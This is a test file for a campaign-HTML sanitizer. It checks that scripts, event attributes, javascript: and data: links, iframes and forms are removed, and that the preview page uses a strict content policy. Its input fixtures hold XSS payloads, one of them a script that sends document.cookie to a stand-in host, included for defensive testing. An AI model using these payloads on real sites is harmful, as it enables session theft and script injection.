// @vitest-environment node
import { describe, expect, it } from 'vitest';
import { campaignDocument, campaignPlainText, safeLinkAddress, sanitizeCampaignHtml } from './campaignHtml';

describe('sanitizeCampaignHtml', () => {
  it.each([
    ['a script with its content', '<p>Launch</p><script>fetch("https://x.test/?c="+document.cookie)</script>', '<p>Launch</p>'],
    ['a script in upper case, unclosed', '<p>Launch</p><SCRIPT src=//x.test/a.js>', '<p>Launch</p>'],
    ['event attributes', '<p onclick="alert(1)" style="color:red">Launch</p><img src=x onerror=alert(1)>', '<p>Launch</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">Open</a>', '<a>Open</a>'],
    ['a disguised javascript: link', '<a href="java&#x09;script:alert(1)">Open</a>', '<a>Open</a>'],
    ['a plain-http link', '<a href="http://www.qv.test/guide">Open</a>', '<a>Open</a>'],
    ['a data: link', "<a href='data:text/html,<script>alert(1)</script>'>Open</a>", '<a>Open</a>'],
    ['an iframe with its content', '<iframe src="https://x.test"><p>fallback</p></iframe><p>After</p>', '<p>After</p>'],
    ['a style block', '<style>body{display:none}</style><p>Shown</p>', '<p>Shown</p>'],
    ['a form and its inputs, keeping their text', '<form action="https://x.test"><input name=a>Sign up</form>', 'Sign up'],
    ['comments', '<p>A<!-- <script>alert(1)</script> -->B</p>', '<p>AB</p>'],
    ['unclosed and stray tags', '<ul><li>One<li>Two</ul></b><p>End', '<ul><li>One<li>Two</li></li></ul><p>End</p>'],
  ])('removes %s', (_case, html, expected) => {
    expect(sanitizeCampaignHtml(html)).toBe(expected);
  });

  it('keeps the allowed tags, and a secure link opening outside with no referrer', () => {
    const html = '<p>Freehold <b>homes</b> by <strong>Sunmark</strong>, <i>from</i> <em>S$ 1.6m</em><br/>Call us</p><ol><li>Preview</li></ol><a href="https://www.qv.test/guides?x=1&amp;y=2" title="t">Guide</a>';
    expect(sanitizeCampaignHtml(html)).toBe(
      '<p>Freehold <b>homes</b> by <strong>Sunmark</strong>, <i>from</i> <em>S$ 1.6m</em><br>Call us</p><ol><li>Preview</li></ol><a href="https://www.qv.test/guides?x=1&amp;y=2" target="_blank" rel="noopener noreferrer">Guide</a>',
    );
  });

  it('escapes text that looks like markup', () => {
    expect(sanitizeCampaignHtml('<p>3 < 4 &lt;script&gt;</p>')).toBe('<p>3 &lt; 4 &lt;script&gt;</p>');
  });

  it.each([
    ['https://www.qv.test/a', 'https://www.qv.test/a'],
    [' https://www.qv.test/a ', 'https://www.qv.test/a'],
    ['https://user:secret@www.qv.test/', undefined],
    ['//www.qv.test/a', undefined],
    ['JaVaScRiPt:alert(1)', undefined],
  ])('reads the link address %j as %j', (raw, expected) => {
    expect(safeLinkAddress(raw)).toBe(expected);
  });
});

describe('the campaign text', () => {
  it('reads as plain lines for the preview', () => {
    expect(campaignPlainText('<p>312 freehold homes &amp; a park.</p><ul><li>From S$ 1.6m</li><li>Completion 2029</li></ul>')).toBe(
      '312 freehold homes & a park.\n• From S$ 1.6m\n• Completion 2029',
    );
  });

  it('makes a page that loads no script and only secure pictures', () => {
    const page = campaignDocument({ html: '<p>Hi</p><script>x()</script>', subtitle: 'Preview <weekend>', textColor: '#111', linkColor: '#c00' });
    expect(page).toContain(`default-src 'none'; img-src https:`);
    expect(page).toContain('<h2>Preview &lt;weekend&gt;</h2><p>Hi</p></div>');
    expect(page).not.toContain('x()');
  });
});
